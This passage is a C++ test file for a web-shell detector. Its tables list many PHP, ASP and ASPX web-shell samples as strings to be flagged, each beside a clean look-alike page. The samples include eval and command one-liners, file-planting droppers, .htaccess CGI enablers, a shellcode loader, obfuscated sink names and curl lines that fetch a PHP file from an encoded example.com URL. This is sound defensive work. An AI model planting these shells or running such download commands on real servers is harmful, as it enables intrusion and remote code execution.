// The web-shell detector on small pages written here: per family the shells it must name, beside
// the ordinary code that looks like them and must stay clean; the chain explain shows; and the
// verdict whatever the blocks it is fed in.
#include "Fold.h"
#include "Inflate.h"
#include "NameLists.h"
#include "Rules.h"
#include "ShellDetector.h"

#include <gtest/gtest.h>

#include <random>
#include <set>
#include <string>
#include <vector>

using namespace policy;

namespace {

// One row of a table. The fields are bare pointers and own nothing. Several tables build a page
// with a temporary std::string and pass its c_str(), which stays valid only until the full
// ExpectCases call ends, so a row must not be kept after that call.
struct Case {
    // Goes to LanguageOfType, which picks how the page is read. The expected rule need not share
    // its prefix: a page of type asp written in C# expects an aspx rule, and a PHP page that
    // writes an .aspx shell expects the rule of the page it writes.
    const char* type;
    // Becomes a std::string when Judge is called, so it ends at the first zero byte. A page that
    // needs zero bytes writes them as PHP escapes, the characters \x00, and leaves it to the
    // detector to read them as bytes.
    const char* page;
    const char* rule;   // "" for a page that must stay clean
};

// Runs one page through the whole life of a detector: Reset with the language, Feed for each
// piece, Finish for the verdict. The detector is local, so no state passes from one page to the
// next. An empty optional means the page is clean. The block argument exists for the tests that
// cut a page up; left at 0, the page goes in whole.
std::optional<DetectorFinding> Judge(const std::string& type, const std::string& page, size_t block = 0) {
    ShellDetector detector;
    detector.Reset(LanguageOfType(type));
    // Zero would never advance the loop below. One more than the page's size gives a single pass:
    // a page of 10 bytes gets block 11, Feed takes min(11, 10) = 10 bytes, and the next position,
    // 11, is past the end.
    if (block == 0)
        block = page.size() + 1;
    // The last piece is cut to what is left, so 10 bytes in blocks of 3 go in as 3, 3, 3 and 1. An
    // empty page makes no call to Feed at all.
    for (size_t at = 0; at < page.size(); at += block)
        detector.Feed(page.data() + at, std::min(block, page.size() - at));
    // Must come after the last Feed: a page may define a function or assign a variable below the
    // place that uses it, so the verdict needs the whole text.
    return detector.Finish();
}

// Turns "no finding" into an empty string, so a single comparison serves both the pages that must
// be named and those that must stay clean. No rule can be mistaken for clean, because
// RulesTableLinesUpWithTheRules requires a language prefix on every rule name.
std::string RuleOf(const std::optional<DetectorFinding>& f) { return f ? f->rule : std::string(); }

// Judges each row whole, with a detector of its own, so rows can be added, moved or removed
// without touching their neighbours. The full rule name is compared: a shell found under a
// neighbouring rule fails just as one that is missed.
void ExpectCases(const std::vector<Case>& cases) {
    // EXPECT and not ASSERT, so one failing row does not hide the rows after it. The message
    // prints the type and the page, because a row has no other name to find it by.
    for (const Case& c : cases)
        EXPECT_EQ(RuleOf(Judge(c.type, c.page)), c.rule) << c.type << ": " << c.page;
}

// Follows a value from where the visitor supplies it, through variables, arrays, functions,
// closures and objects, to the call that runs, loads or writes it. The end of the rule name tells
// which kind of call was reached: system() gives request-to-exec, eval() gives request-to-eval,
// include gives request-to-include. Clean rows sit beside the shells they resemble and often
// differ in one detail, so a change that widens a rule tends to fail here first.
TEST(ShellDetector, RequestDataReachingCodeOrACommand) {
    // Pairs worth keeping together: filter_input(INPUT_POST, 'x') carries the visitor's text on to
    // eval, while the one with FILTER_VALIDATE_INT can only yield a number and is clean. 'files/'
    // . $_FILES['u']['name'] lets the visitor end the path, and so choose the file's type, while
    // 'cache/' . md5(name) leaves only hex digits there. Server.Execute(Request("p")) is the
    // visitor's whole choice, while "pages/" & Request("page") & ".asp" is not. Definition order
    // must not matter either: run() appears both before and after its call.
    ExpectCases({
        {"php", "<?php $c = $_POST['x']; system($c); ?>", "php.request-to-exec"},
        {"php", "<?php $a = array('k' => $_GET['c']); $b = $a; passthru(\"ls \" . $b['k']);", "php.request-to-exec"},
        {"php", "<?php $s = trim(stripslashes($_REQUEST['c'])); echo `$s`;", "php.request-to-exec"},
        {"php", "<?php echo shell_exec(escapeshellcmd($_REQUEST['c']));", "php.request-to-exec"},
        // A pattern the visitor writes whole (its /e too); a page function that returns the request's data.
        {"php", "<?php preg_replace($_POST['p'], $_POST['r'], 'x');", "php.request-to-eval"},
        {"php", "<?php function f() { return $_POST['x']; } eval(f());", "php.request-to-eval"},
        {"asp", "<%@ Language=JScript %><% Function(Request(\"x\"))(); %>", "asp.request-to-execute"},
        {"asp", "<% x = Request.Cookies(\"c\")(\"x\"): Eval(x) %>", "asp.request-to-execute"},
        {"php", "<?php echo preg_replace('/' . preg_quote($_GET['q'], '/') . '/i', '<b>$0</b>', $text);\n"
                "function q() { return $_GET['q']; } echo htmlspecialchars(q()); $n = intval(q());", ""},
        // The request read through filter_input() with no filter that checks it.
        {"php", "<?php $x = filter_input(INPUT_POST, 'x'); eval($x);", "php.request-to-eval"},
        {"php", "<?php system('ping -c 1 ' . filter_input(INPUT_GET, 'n', FILTER_VALIDATE_INT));", ""},
        // A script page of a fixed name written with what the visitor posts, whole: an uploader.
        {"php", "<?php file_put_contents('x.php', $_POST['c']);", "php.upload-planted"},
        {"php", "<?php $h = fopen('cache.php', 'w'); fwrite($h, $_POST['c']); fclose($h);", "php.upload-planted"},
        {"php", "<?php error_log($_POST['c'], 3, 'x.php');", "php.upload-planted"},
        {"asp", "<% Set t = CreateObject(\"Scripting.FileSystemObject\").CreateTextFile(Server.MapPath(\"x.asp\"))\n"
                "t.Write Request(\"c\"): t.Close %>", "asp.request-to-file"},
        {"aspx", "<%@ Page Language=\"C#\" %><% File.WriteAllText(Server.MapPath(\"~/s.aspx\"), Request.Form[\"x\"]); %>",
         "aspx.request-to-file"},
        {"php", "<?php file_put_contents('config.php', \"<?php\\n\\$db = '\" . addslashes($_POST['db']) . \"';\");\n"
                "$h = fopen('log.php', 'a'); fwrite($h, '<?php exit; ?>' . $_POST['m']); error_log($_POST['m'], 3, 'app.log');", ""},
        // A page function, or an object whose class has __invoke, called through a callback or a variable.
        {"php", "<?php function run($x) { eval($x); } call_user_func('run', $_POST['x']);", "php.request-to-eval"},
        {"php", "<?php class C { public function __invoke($p) { eval($p . ''); } }\n"
                "$p = explode('|', file_get_contents('php://input')); @call_user_func(new C(), $p[1]);", "php.request-to-eval"},
        {"php", "<?php $z = new Z(); $z($_POST['c']); class Z { function __invoke($c) { return system($c); } }",
         "php.request-to-exec"},
        {"php", "<?php function show($t) { echo htmlspecialchars($t); } call_user_func('show', $_GET['q']);\n"
                "class V { function __invoke($t) { return strtoupper($t); } } $v = new V(); echo $v($_GET['q']);\n"
                "array_map(new V(), $_POST);", ""},
        {"php", "<?php function run($x) { return shell_exec($x); } echo run($_COOKIE['c']);", "php.request-to-exec"},
        {"php", "<?php echo run($_COOKIE['c']); function run($x) { return shell_exec($x); }", "php.request-to-exec"},
        {"php", "<?php function run($x) { echo shell_exec($x); } function off($x) { echo 'no'; }\n"
                "if (function_exists('shell_exec')) $f = 'run'; else $f = 'off'; $f($_GET['c']);", "php.request-to-exec"},
        {"php", "<?php\n@eval(\n  $_POST\n  ['pass']\n);", "php.request-to-eval"},
        {"php", "<?php $p = $_POST; $q = $p['z']; assert($q);", "php.request-to-eval"},
        {"php", "<?php preg_replace('/.*/e', $_POST['c'], '');", "php.request-to-eval"},
        {"php", "<?php extract($_POST); eval($code);", "php.request-to-eval"},
        {"php", "<?php foreach (array('_GET', '_POST') as $r) foreach ($$r as $k => $v) $$k = $v; system($cmd);",
         "php.request-to-exec"},
        {"php", "<?php if ($cmd) { system($cmd); }", "php.register-globals-to-sink"},
        {"php", "<script language=\"php\">system($_GET['c']);</script>", "php.request-to-exec"},
        {"php", "<?php include($_REQUEST['f'] . '/x.php');", "php.request-to-include"},
        {"php", "<?php file_put_contents($_POST['f'], $_POST['c']);", "php.request-to-file"},
        {"php", "<?php $h = fopen($_POST['path'], 'w');\nfwrite($h, stripslashes($_POST['text'])); fclose($h);",
         "php.request-to-file"},
        {"php", "<?php move_uploaded_file($_FILES['f']['tmp_name'], $_FILES['f']['name']);", "php.upload-planted"},
        // The path ends with the visitor's text: the visitor picks the file's type, so can plant a script.
        {"php", "<?php $f = realpath(dirname(__FILE__) . '/../') . $_POST['z1'];\n$h = fopen($f, 'w');"
                " fwrite($h, $_POST['z2']);", "php.request-to-file"},
        {"php", "<?php copy($HTTP_POST_FILES['u']['tmp_name'], $dir . '/' . $HTTP_POST_FILES['u']['name']);",
         "php.request-to-file"},
        {"php", "<?php $to = 'files/' . $_FILES['u']['name']; move_uploaded_file($_FILES['u']['tmp_name'], $to);",
         "php.upload-planted"},
        {"php", "<?php $n = $_FILES['u']['name'];\n"
                "move_uploaded_file($_FILES['u']['tmp_name'], realpath($d) . DIRECTORY_SEPARATOR . $n);",
         "php.upload-planted"},
        {"php", "<?php $to = $_POST['dir'] . '/' . $_FILES['u']['name'];\nmove_uploaded_file($_FILES['u']['tmp_name'], $to);",
         "php.upload-planted"},
        {"php", "<?php move_uploaded_file($userfile, 'img' . '.php');", "php.upload-planted"},
        // Found missing is no allowed choice: the uploader only keeps from overwriting.
        {"php", "<?php if (!file_exists($_FILES['u']['name'])) { copy($_FILES['u']['tmp_name'], $_FILES['u']['name']); }",
         "php.request-to-file"},
        {"php", "<?php $n = 'cache/' . md5($_FILES['u']['name']);\n"
                "if (!file_exists($n)) { copy($_FILES['u']['tmp_name'], $n); }", ""},
        {"php", "<?php mb_eregi_replace('\\d', $_REQUEST['x'], '1', 'e');", "php.request-to-eval"},
        {"php", "<?php mb_eregi_replace('\\s+', ' ', $_REQUEST['x'], 'i');", ""},
        {"asp", "<% x = Request(\"c\") %>\n<% Execute(x) %>", "asp.request-to-execute"},
        {"asp", "<%\nIf Request(\"p\") <> \"\" Then ExecuteGlobal Request(\"p\")\n%>", "asp.request-to-execute"},
        {"asp", "<%\nSet s = Server.CreateObject(\"WScript.Shell\")\ncmd = \"cmd /c \" & _\n  Request.Form(\"c\")\n"
                "Set e = s.Exec(cmd)\n%>", "asp.request-to-shell"},
        {"asp", "<script runat=server language=jscript>var c = Request.Form('z'); eval(c + '');</script>",
         "asp.request-to-execute"},
        {"aspx", "<%@ Page Language=\"Jscript\" %><% eval(Request.Item[\"x\"], \"unsafe\"); %>", "aspx.request-to-eval"},
        {"aspx", "<%@ Page Language=\"C#\" %><% var b = Convert.FromBase64String(Request.Form[\"d\"]);\n"
                 "System.Reflection.Assembly.Load(b).CreateInstance(\"P\"); %>", "aspx.request-to-assembly"},
        // A closure handed to a function that calls it on request data, with the data before or after it.
        {"php", "<?php array_map(function ($x) { return assert($x); }, $_POST);", "php.request-to-eval"},
        {"php", "<?php array_walk($_POST, function ($v, $k) {\n  eval($v);\n});", "php.request-to-eval"},
        {"php", "<?php call_user_func(function ($c) { system($c); }, $_GET['c']);", "php.request-to-exec"},
        {"php", "<?php $t = array_map(function ($x) { eval($x); }, $templates);\n"
                "$q = array_map(function ($y) { return trim($y); }, $_POST);\n"
                "array_walk($_GET, function (&$v) { $v = htmlspecialchars($v); });", ""},
        // Commands run past PHP's own functions: a shell's arguments, COM on Windows, the C library through FFI.
        {"php", "<?php pcntl_exec('/bin/sh', array('-c', $_GET['c']));", "php.request-to-exec"},
        {"php", "<?php $w = new COM('WScript.Shell'); $e = $w->exec('cmd /c ' . $_GET['c']); echo $e->StdOut->ReadAll();",
         "php.request-to-exec"},
        {"php", "<?php $s = new \\COM(\"Shell.Application\"); $s->ShellExecute('cmd.exe', '/c ' . $_POST['c'], '', 'open', 0);",
         "php.request-to-exec"},
        {"php", "<?php $ffi = FFI::cdef('int system(const char *command);'); $ffi->system($_GET['c']);", "php.request-to-exec"},
        {"php", "<?php $x = new COM('Excel.Application'); $x->Run($_GET['macro']); $ffi = FFI::cdef('int abs(int);');"
                " $ffi->abs($_GET['n']);", ""},
        // Code read from the request by a stream: php://input, or a data: URI that the visitor's text ends.
        {"php", "<?php include 'data://text/plain;base64,' . $_GET['c'];", "php.request-to-include"},
        {"php", "<?php require_once('php://input');", "php.request-to-include"},
        {"php", "<?php $f = new SplFileObject($_GET['f'], 'w'); $f->fwrite($_POST['d']);", "php.request-to-file"},
        {"php", "<?php $f = new SplFileObject('cache/' . $_GET['id'] . '.txt', 'w'); $f->fwrite($_POST['d']);", ""},
        // ASP.NET: PowerShell, assemblies and types the visitor names, the request's body read into a buffer.
        {"aspx", "<%@ Page Language=\"C#\" %><% PowerShell.Create().AddScript(Request[\"c\"]).Invoke(); %>",
         "aspx.request-to-process"},
        {"aspx", "<%@ Page Language=\"C#\" %><% AppDomain.CurrentDomain.Load(Convert.FromBase64String(Request[\"d\"])); %>",
         "aspx.request-to-assembly"},
        {"aspx", "<%@ Page Language=\"C#\" %><% Assembly.LoadFrom(Request[\"p\"]).CreateInstance(\"X\"); %>",
         "aspx.request-to-assembly"},
        {"aspx", "<%@ Page Language=\"C#\" %><% Type.GetType(Request[\"t\"]).GetMethod(Request[\"m\"]).Invoke(null, null); %>",
         "aspx.request-to-assembly"},
        {"aspx", "<%@ Page Language=\"C#\" %><% var a = Assembly.LoadFrom(Server.MapPath(\"~/plugins/\" + Path.GetFileName(Request[\"p\"])));\n"
                 "var r = Activator.CreateInstance(Type.GetType(\"MyApp.Reports.\" + Request[\"report\"])); %>", ""},
        {"aspx", "<%@ Page Language=\"C#\" %><% byte[] b = new byte[Request.ContentLength];\n"
                 "Request.InputStream.Read(b, 0, b.Length); Assembly.Load(b).CreateInstance(\"X\"); %>", "aspx.request-to-assembly"},
        {"aspx", "<%@ Page Language=\"C#\" %><% var t = Type.GetType(\"System.Text.StringBuilder\"); byte[] b = new byte[9];\n"
                 "Request.InputStream.Read(b, 0, 9); Response.Write(b.Length); ps.AddScript(\"Get-Date\"); %>", ""},
        // A page written with known text is judged as a page of its own type: droppers of one-line shells.
        {"asp", "<%\nSet fso = Server.CreateObject(\"Scripting.FileSystemObject\")\n"
                "Set f = fso.CreateTextFile(Server.MapPath(\"x.asp\"), True)\nf.Write \"<%eval request(\"\"c\"\")%\" & \">\"\n%>",
         "asp.request-to-execute"},
        {"ashx", "<%@ WebHandler Language=\"C#\" Class=\"H\" %>\nclass H { void P(HttpContext c) {\n"
                 "  StreamWriter w = File.CreateText(c.Server.MapPath(\"root.asp\"));\n"
                 "  w.Write(\"<%response.clear:execute request(\\\"root\\\"):response.End%>\"); } }", "asp.request-to-execute"},
        {"php", "<?php file_put_contents('x.aspx', '<%@ Page Language=\"Jscript\"%><%eval(Request.Item[\"z\"],\"unsafe\");%>');",
         "aspx.request-to-eval"},
        {"aspx", "<%@ Page Language=\"C#\" %><% File.WriteAllText(Server.MapPath(\"log.aspx\"), \"<html>\" + DateTime.Now);\n"
                 "var w = File.CreateText(Server.MapPath(\"a.asp\")); w.Write(\"<% Response.Write(Now()) %\" + \">\"); %>", ""},
        // The code of an XSLT script element in a string, read as a page of its language.
        {"aspx", "<%@ Page Language=\"C#\" %><% string x = @\"<xsl:stylesheet><msxsl:script language=\"\"JScript\"\" "
                 "implements-prefix=\"\"z\"\"><msxsl:assembly name=\"\"System.Web\"\"/><![CDATA[function x() { var r = "
                 "System.Web.HttpContext.Current.Request; eval(r.Item['a'], 'unsafe'); }]]></msxsl:script></xsl:stylesheet>\";\n"
                 "t.Load(d, XsltSettings.TrustedXslt, null); %>", "aspx.request-to-eval"},
        {"aspx", "<%@ Page Language=\"C#\" %><% string x = @\"<xsl:stylesheet><msxsl:script language=\"\"C#\"\" "
                 "implements-prefix=\"\"u\"\"><![CDATA[public string Year(string d) { return d.Substring(0, 4); }]]>"
                 "</msxsl:script></xsl:stylesheet>\"; t.Load(d, XsltSettings.TrustedXslt, null); %>", ""},
        // Objects of any type, or scripts, made from what the visitor sends.
        {"aspx", "<%@ Page Language=\"C#\" %><% new BinaryFormatter().Deserialize(Request.InputStream); %>",
         "aspx.request-to-assembly"},
        {"aspx", "<%@ Page Language=\"C#\" %><% var f = new System.Web.UI.LosFormatter(); f.Deserialize(Request[\"v\"]); %>",
         "aspx.request-to-assembly"},
        {"aspx", "<%@ Page Language=\"C#\" %><% System.Windows.Markup.XamlReader.Parse(Request[\"x\"]); %>",
         "aspx.request-to-assembly"},
        {"aspx", "<%@ Page Language=\"C#\" %><% var t = new XslCompiledTransform();\n"
                 "t.Load(new XmlTextReader(new StringReader(Request[\"x\"])), new XsltSettings(true, true), null); %>",
         "aspx.request-to-assembly"},
        {"aspx", "<%@ Page Language=\"VB\" %><% CallByName(Me, Request(\"m\"), CallType.Method) %>", "aspx.request-to-assembly"},
        {"aspx", "<%@ Page Language=\"C#\" %><% var o = new BinaryFormatter().Deserialize(File.OpenRead(path));\n"
                 "var t = new XslCompiledTransform(); t.Load(Server.MapPath(\"a.xslt\")); t.Transform(new XmlTextReader("
                 "new StringReader(Request[\"x\"])), w); %>", ""},
        // PHP: what parse_str() and preg_match() fill through a reference.
        {"php", "<?php parse_str($_SERVER['QUERY_STRING'], $q); system($q['c']);", "php.request-to-exec"},
        {"php", "<?php preg_match('/^(.*)$/', $_POST['c'], $m); eval($m[1]);", "php.request-to-eval"},
        {"php", "<?php preg_match('/^(\\d+)$/', $tpl, $m, 0, $_GET['at']); parse_str('a=1', $o); eval($o['a'] . $m[1] . ';');", ""},
        // C# script evaluated, and native code copied into memory the page allocated.
        {"aspx", "<%@ Page Language=\"C#\" %><% var r = CSharpScript.EvaluateAsync(Request[\"x\"]).Result; %>",
         "aspx.request-to-eval"},
        {"aspx", "<%@ Page Language=\"C#\" %><% byte[] sc = Convert.FromBase64String(Request[\"d\"]);\n"
                 "IntPtr m = VirtualAlloc(IntPtr.Zero, (uint)sc.Length, 0x3000, 0x40); Marshal.Copy(sc, 0, m, sc.Length);\n"
                 "CreateThread(IntPtr.Zero, 0, m, IntPtr.Zero, 0, IntPtr.Zero); %>", "aspx.request-to-assembly"},
        {"aspx", "<%@ Page Language=\"C#\" %><% byte[] b = Encoding.UTF8.GetBytes(Request[\"q\"]); IntPtr p = Marshal.AllocHGlobal(b.Length);\n"
                 "Marshal.Copy(b, 0, p, b.Length); Marshal.FreeHGlobal(p); %>", ""},
        // A database command that is all the visitor's; a page the visitor names run by Server.Execute.
        {"asp", "<% Set c = Server.CreateObject(\"ADODB.Connection\"): c.Open Request(\"dsn\")\n"
                "Set rs = c.Execute(Trim(Request(\"sql\"))) %>", "asp.request-to-sql"},
        {"asp", "<% Server.Execute(Request(\"p\")) %>", "asp.request-to-execute"},
        {"aspx", "<%@ Page Language=\"C#\" %><% new Process() { StartInfo = { FileName = \"cmd\", Arguments = \"/c \" + Request[\"c\"] } }.Start(); %>",
         "aspx.request-to-process"},
        // A variable that happens to be called fileName, and queries with the visitor's value inside: ordinary pages.
        {"asp", "<% Set conn = Server.CreateObject(\"ADODB.Connection\"): conn.Open \"DSN=shop\"\n"
                "Set rs = conn.Execute(\"SELECT * FROM items WHERE id=\" & Request.QueryString(\"id\"))\n"
                "fileName = Request.Form(\"filename\"): Response.Write Server.HTMLEncode(fileName)\n"
                "Server.Execute(\"pages/\" & Request(\"page\") & \".asp\") %>", ""},
        {"asp", "<%@ Language=JScript %><% var rs = conn.Execute(\"SELECT * FROM news WHERE id=\" + Request.QueryString(\"id\")); %>", ""},
        {"aspx", "<%@ Page Language=\"C#\" %><% var request = (HttpWebRequest)WebRequest.Create(\"https://api.example.com/items\");\n"
                 "using (var r = request.GetResponse()) { Process.Start(Server.MapPath(\"~/bin/report.exe\"), request.RequestUri.AbsolutePath); } %>", ""},
        {"aspx", "<%@ Page Language=\"C#\" %><% var request = HttpContext.Current.Request; Process.Start(\"cmd.exe\", \"/c \" + request[\"c\"]); %>",
         "aspx.request-to-process"},
        {"aspx", "<%@ Page Language=\"C#\" %><% string fileName = Request.QueryString[\"file\"]; string arguments = Request[\"a\"];\n"
                 "Response.Write(Server.HtmlEncode(fileName + arguments)); %>", ""},
        // A process started by reflection, or by WMI's Win32_Process.Create.
        {"aspx", "<%@ Page Language=\"C#\" %><% Type.GetType(\"System.Diagnostics.Process\").GetMethod(\"Start\",\n"
                 "new Type[] { typeof(string), typeof(string) }).Invoke(null, new object[] { \"cmd\", \"/c \" + Request[\"c\"] }); %>",
         "aspx.request-to-process"},
        {"aspx", "<%@ Page Language=\"C#\" %><% var mc = new ManagementClass(\"Win32_Process\");\n"
                 "mc.InvokeMethod(\"Create\", new object[] { Request[\"c\"] }); %>", "aspx.request-to-process"},
        {"asp", "<% Set p = GetObject(\"winmgmts:\\\\.\\root\\cimv2\").Get(\"Win32_Process\")\np.Create Request(\"c\"), Null, Null, pid %>",
         "asp.request-to-shell"},
        {"php", "<?php $w = new COM('winmgmts:'); $p = $w->Get('Win32_Process'); $p->Create($_GET['c'], null, null, $id);",
         "php.request-to-exec"},
        {"aspx", "<%@ Page Language=\"C#\" %><% var q = new ManagementClass(\"Win32_Service\"); q.InvokeMethod(\"StopService\", null);\n"
                 "var m = Type.GetType(\"System.Text.StringBuilder\").GetMethod(\"Append\", new[] { typeof(string) });\n"
                 "m.Invoke(sb, new object[] { Request[\"q\"] }); %>", ""},
        {"asp", "<% Set s = GetObject(\"winmgmts:\").Get(\"Win32_Process\")\nFor Each p In s.Instances_: Response.Write p.Name: Next %>", ""},
        {"aspx", "<%@ Page Language=\"C#\" %><% var t = Type.GetTypeFromProgID(\"WScript.Shell\");\n"
                 "dynamic s = Activator.CreateInstance(t); s.Run(\"cmd /c \" + Request[\"c\"]); %>", "aspx.request-to-process"},
    });
}

// Here the visitor need not appear at all: what counts is that code, a command or a script file
// comes out of a decoder. Built-in decoders, page functions that wrap one, and loops that shift
// characters one at a time all have to lead to the same kind of finding.
TEST(ShellDetector, DecodedDataReachingCode) {
    // When the written or decoded text is known, its content decides: fputs() of a page holding
    // eval($_POST[1]) is reported as php.request-to-eval, not as a decoded script. For .htaccess
    // the direction matters: +ExecCGI with AddHandler turns scripts on and is named, while
    // -ExecCGI with RemoveHandler turns them off and is clean. In the second heredoc the page has
    // two backslashes before $ENV; PHP reads them as one written backslash, so $ENV is a real
    // variable and the text is no longer known.
    ExpectCases({
        {"php", "<?php eval(gzinflate(base64_decode('80jNyclXCM8vyklRBAA=')));", "php.decoded-to-eval"},
        // The pattern and the code of a replacement hidden in an image's EXIF fields.
        {"php", "<?php $e = exif_read_data('./lol.jpg'); preg_replace($e['Make'], $e['Model'], '');", "php.decoded-to-eval"},
        {"php", "<?php $e = exif_read_data($f); $m = preg_replace('/\\s+/', ' ', $e['Model']); echo trim($e['Make']);", ""},
        {"php", "<?php $z = str_rot13('riny'); $d = base64_decode($_x); eval(strrev($d));", "php.decoded-to-eval"},
        {"php", "<?php function d($s) { return base64_decode($s); } $c = d('cGhwaW5mbygpOw=='); eval($c);",
         "php.decoded-to-eval"},
        {"php", "<?php fputs(fopen('a.php', 'w'), '<?php eval($_POST[1]); ?>');", "php.request-to-eval"},
        {"php", "<?php $f = fopen('x.cgi', 'w'); fwrite($f, base64_decode('IyEvdXNyL2Jpbi9wZXJs'));",
         "php.decoded-script-written"},
        // Handlers that make the server run CGI, and a CGI script that runs its query string.
        {"php", "<?php $h = fopen('.htaccess', 'w');\nfwrite($h, \"Options +ExecCGI\\nAddHandler cgi-script .izo\");",
         "php.cgi-planted"},
        {"php", "<?php file_put_contents('d/.htaccess', base64_decode('QWRkSGFuZGxlciBzZXJ2ZXItcGFyc2VkIC5waHA='));",
         "php.cgi-planted"},
        {"php", "<?php $f = fopen('x.cgi', 'w'); fwrite($f, \"#!/bin/sh\\n/bin/sh -c \\\"\\$QUERY_STRING\\\"\");",
         "php.cgi-planted"},
        // In a heredoc as in "...", \$ writes a dollar sign and starts no variable: the text stays known.
        {"php", "<?php $c = <<<EOF\n#!/usr/bin/perl\nsystem(\\$ENV{QUERY_STRING});\nEOF;\n"
                "$h = fopen('x.cgi', 'w'); fwrite($h, $c);", "php.cgi-planted"},
        {"php", "<?php $c = <<<EOF\n#!/usr/bin/perl\nprint \"\\\\$ENV{QUERY_STRING}\";\nEOF;\n"
                "$h = fopen('x.cgi', 'w'); fwrite($h, $c);", ""},
        {"php", "<?php file_put_contents($dir . '/.htaccess', \"Options -Indexes -ExecCGI\\nRemoveHandler .php\\n"
                "AddType text/plain .php\\nAddType font/woff2 .woff2\");", ""},
        {"php", "<?php file_put_contents($bin, \"#!/usr/bin/env sh\\nexec php \\\"$target\\\" \\\"$@\\\"\");", ""},
        {"php", "<?php shell_exec('curl -o a.php ' . base64_decode('aHR0cDovL2V4YW1wbGUuY29tL3g='));", "php.decoded-to-exec"},
        {"php", "<?php function get($to, $from) { if (is_writable($to)) shell_exec('curl -o ' . $to . ' ' . $from); }\n"
                "$u = strrev('/war/moc.elpmaxe//:ptth'); get(getcwd() . '/Cc.php', $u . 'Yx1');", "php.decoded-to-exec"},
        // A header cleaned by strtr() before it goes into a command line decodes nothing.
        {"php", "<?php function fetch($header, $url) { $h = strtr($header, '\"', ' ');\n"
                "exec('curl -H \"' . $h . '\" ' . escapeshellcmd($url), $out); } fetch('Accept: x', 'http://example.com/');", ""},
        {"asp", "<% Execute(Chr(101) & Chr(120) & Chr(105) & Chr(116)) %>", "asp.decoded-to-execute"},
        {"asp", "<%\nFunction dc(s)\nFor i = 1 To Len(s): r = r & Chr(Asc(Mid(s, i, 1)) - 1): Next\ndc = r\nEnd Function\n"
                "Execute dc(\"fyju\")\n%>", "asp.decoded-to-execute"},
    });
}

// The question is which function a name made at run time stands for. A name the page assembles
// itself and then calls gives php.runtime-sink-name, one handed to a function that calls it back
// gives php.callback-sink, and one the visitor chooses gives php.request-function-name. The clean
// rows build names in the same ways but arrive at something harmless, such as on_view or trim,
// which shows that the result is judged and not the building.
TEST(ShellDetector, SinksNamedAtRunTime) {
    // Some rows worked out: explode('.', 'hi.ass.x.er.t') has ass, er and t at indexes 1, 3 and 4,
    // which join to assert. In the row of ++ steps, comparing '!' with '@' is false, so index 0
    // picks the A, and 18 steps from A reach S. A string 'Z' steps to 'AA', so $h becomes
    // AAHandler and is clean. rtrim('systemxy', 'x..z') drops the last two letters. In the implode
    // row with the key x twice, the later value wins, so the text is systemz, which names no sink.
    ExpectCases({
        {"php", "<?php $f = 'as' . 'sert'; $f($_POST['x']);", "php.runtime-sink-name"},
        {"php", "<?php $f = \"\\x73\\x79\\163tem\"; $f('id');", "php.runtime-sink-name"},
        {"php", "<?php $f = chr(97) . chr(115) . chr(115) . chr(101) . chr(114) . chr(116); $f($x);",
         "php.runtime-sink-name"},
        {"php", "<?php $f = base64_decode('c3lzdGVt'); $f('id');", "php.runtime-sink-name"},
        {"php", "<?php $f = 'e'/*x*/.'v'/* y */.'a'.'l'; $g = strrev('tressa'); $g($_GET[0]);", "php.runtime-sink-name"},
        {"php", "<?php $k = ('%'^'{') . ('!'^'@'); ${'_'.'POST'}['a'](1);", "php.request-function-name"},
        {"php", "<?php $s = 'es_rpotu'; $n = $s[3] . $s[6]; $_GET['f']($_GET['a']);", "php.request-function-name"},
        {"php", "<?php ob_start('system'); echo 'id'; ob_end_flush();", "php.callback-sink"},
        {"php", "<?php array_map('ass' . 'ert', array($_REQUEST['x']));", "php.callback-sink"},
        // A constructor of the page gets what new or ReflectionClass::newInstance() is given.
        {"php", "<?php class T { function __construct($c) { system($c); } }\n$t = new T($_POST['c']);", "php.request-to-exec"},
        {"php", "<?php $r = new ReflectionClass('T'); $t = $r->newInstance($_GET['c']);\n"
                "class T { public function __construct($x) { eval($x); } }", "php.request-to-eval"},
        {"php", "<?php class T { function __construct($id) { $this->id = (int)$id; system('uptime'); } }\n$t = new T($_GET['id']);",
         ""},
        // The name of a field the visitor sent, called as a function here or by the page's function.
        {"php", "<?php foreach ($_POST as $k => $v) { $k($v); }", "php.request-function-name"},
        {"php", "<?php class T { function __construct($f, $a) { $f($a); } }\n"
                "foreach (array('_POST') as $r) { foreach ($$r as $k => $v) { $$k = $v; } }\n$t = new T($k, $$k);",
         "php.request-function-name"},
        {"php", "<?php foreach ($_POST as $k => $v) { $f = 'save_' . $k; $f($v); echo htmlspecialchars($k); }", ""},
        // Letters counted with ++ from the "A" of an array read as text.
        {"php", "<?php $_ = []; $_ = @\"$_\"; $_ = $_['!' == '@']; $s = $_; $s++; $s++; $s++; $s++; $s++; $s++; $s++; $s++;\n"
                "$s++; $s++; $s++; $s++; $s++; $s++; $s++; $s++; $s++; $s++; $f = $_ . $s . $s . 'ERT'; $f($_POST[0]);",
         "php.runtime-sink-name"},
        {"php", "<?php $col = 'Z'; $col++; $sheet->setCellValue($col . '1', $_POST['v']); $h = $col . 'Handler'; $h($_GET['x']);", ""},
        {"php", "<?php $c = 'sx'; $c++; $f = $c . 'stem'; $f('id');", "php.runtime-sink-name"},
        {"php", "<?php $r = new ReflectionFunction('ass' . 'ert'); $r->invoke($_POST['x']);", "php.runtime-sink-name"},
        {"php", "<?php $r = new ReflectionFunction(\"system\"); @$r -> invokeArgs(array($_GET['c']));", "php.runtime-sink-name"},
        {"php", "<?php $f = $_GET['f']; $db = new PDO('sqlite::memory:'); $db->sqliteCreateFunction('q', $f, 1);\n"
                "$db->query(\"SELECT q('id')\");", "php.request-function-name"},
        {"php", "<?php $db = new SQLite3(':memory:'); $db->createFunction('q', $_POST['f']);", "php.request-function-name"},
        {"php", "<?php $db = new SQLite3(':memory:'); $db->createFunction('q', 'system'); $db->query('SELECT q(1)');",
         "php.callback-sink"},
        // YAML tags handed to a command, code or /e-replacement function; the page's own handlers are clean.
        {"php", "<?php $p = yaml_parse($doc, 0, $n, array(\"!{$_REQUEST['op']}\" => 'preg_replace'));", "php.callback-sink"},
        {"php", "<?php $p = yaml_parse_file($f, 0, $n, array('!x' => 'system'));", "php.callback-sink"},
        {"php", "<?php $p = yaml_parse($doc, 0, $n, array('!date' => 'parse_date', '!env' => 'getenv'));", ""},
        // A comparison callback decoded from what nothing folds (the file's own name), the visitor's text its key.
        {"php", "<?php $k = substr(__FILE__, -5, -4) . 'class'; $f = $k ^ hex2bin('12101f040107');\n"
                "array_intersect_uassoc(array($_REQUEST['p'] => ''), array(1), $f);", "php.runtime-sink-name"},
